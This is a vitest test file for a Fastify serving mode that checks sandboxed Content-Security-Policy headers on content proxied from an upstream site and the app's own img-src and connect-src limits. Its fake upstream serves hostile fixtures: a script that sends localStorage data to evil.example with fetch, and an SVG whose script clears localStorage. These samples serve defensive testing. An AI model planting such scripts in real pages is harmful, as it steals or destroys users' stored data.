// The serving mode and the chain's own content: its pages kept out of the app's origin by a
// sandbox, its pictures allowed from the hosts its replies name.
import type { FastifyInstance } from 'fastify';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildServe } from './serve';

const running: { close(): unknown }[] = [];
let dist: string;

/** An upstream that answers every path with a page that would read the app's storage. */
async function chainSite(): Promise<string> {
  const server: Server = createServer((req, res) => {
    const path = req.url ?? '/';
    if (path.startsWith('/api/')) {
      // A load balancer's error page, as HTML.
      res.writeHead(503, { 'content-type': 'text/html' }).end('<h1>Održavanje</h1>');
      return;
    }
    const svg = path.endsWith('.svg');
    res.writeHead(200, {
      'content-type': svg ? 'image/svg+xml' : 'text/html; charset=utf-8',
      ...(path.startsWith('/blog/') ? { 'content-security-policy': "img-src 'self'" } : {}),
    });
    res.end(
      svg
        ? '<svg xmlns="http://www.w3.org/2000/svg"><script>localStorage.clear()</script></svg>'
        : '<!doctype html><script>fetch("//evil.example/?" + localStorage.getItem("x"))</script>',
    );
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  running.push({ close: () => server.close() });
  return `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
}

async function serve(api: string, web: string): Promise<string> {
  const app: FastifyInstance = await buildServe({
    distDir: dist,
    apiUpstream: api,
    webUpstream: web,
  });
  running.push(app);
  await app.listen({ port: 0, host: '127.0.0.1' });
  return `http://127.0.0.1:${(app.server.address() as AddressInfo).port}`;
}

beforeAll(() => {
  dist = mkdtempSync(join(tmpdir(), 'rovorazo-serve-others-'));
  writeFileSync(join(dist, 'index.html'), '<!doctype html><title>rovorazo</title>');
  writeFileSync(
    join(dist, 'app-hosts.json'),
    '{"connect":["https://cdn.lanac.example"],"img":["https://cdn.lanac.example"]}',
  );
});
afterAll(async () => {
  for (const r of running.reverse()) await r.close();
  rmSync(dist, { recursive: true, force: true });
});

describe('the chain’s content through the serving mode', () => {
  it.each([
    ['a blog page, with a policy of its own', '/blog/novi-okusi/'],
    ['a deep link’s page', '/referal/ABC123'],
    ['an SVG picture', '/img/logo/1.svg'],
    ['a feed', '/rss/catalog/homepage_new/'],
    ['an error page of the API’s host', '/api/v2/user/stats'],
  ])('runs %s sandboxed, in an origin of its own', async (_name, path) => {
    const site = await chainSite();
    const url = await serve(site, site);
    const res = await fetch(`${url}${path}`);
    const policies = (res.headers.get('content-security-policy') ?? '').split(',');
    const sandbox = policies.map((p) => p.trim()).find((p) => p.startsWith('sandbox'));
    expect(sandbox).toBeDefined();
    expect(sandbox).toContain('allow-scripts');
    expect(sandbox).not.toContain('allow-same-origin');
    // The page's own policy is kept beside it.
    if (path.startsWith('/blog/')) expect(policies[0]).toBe("img-src 'self'");
  });

  it('lets the app show pictures from the upstreams’ own hosts and the build’s, and talk to no more', async () => {
    const api = await chainSite();
    const web = await chainSite();
    const url = await serve(api, web);
    const res = await fetch(`${url}/`, { headers: { accept: 'text/html' } });
    const policy = res.headers.get('content-security-policy') ?? '';
    const directive = (name: string) =>
      policy
        .split(';')
        .map((d) => d.trim())
        .find((d) => d.startsWith(`${name} `))
        ?.split(' ')
        .slice(1);
    expect(directive('img-src')).toEqual([
      "'self'",
      'data:',
      'https://cdn.lanac.example',
      api,
      web,
    ]);
    expect(directive('connect-src')).toEqual(["'self'", 'https://cdn.lanac.example']);
    expect(policy).not.toContain('sandbox');
  });
});
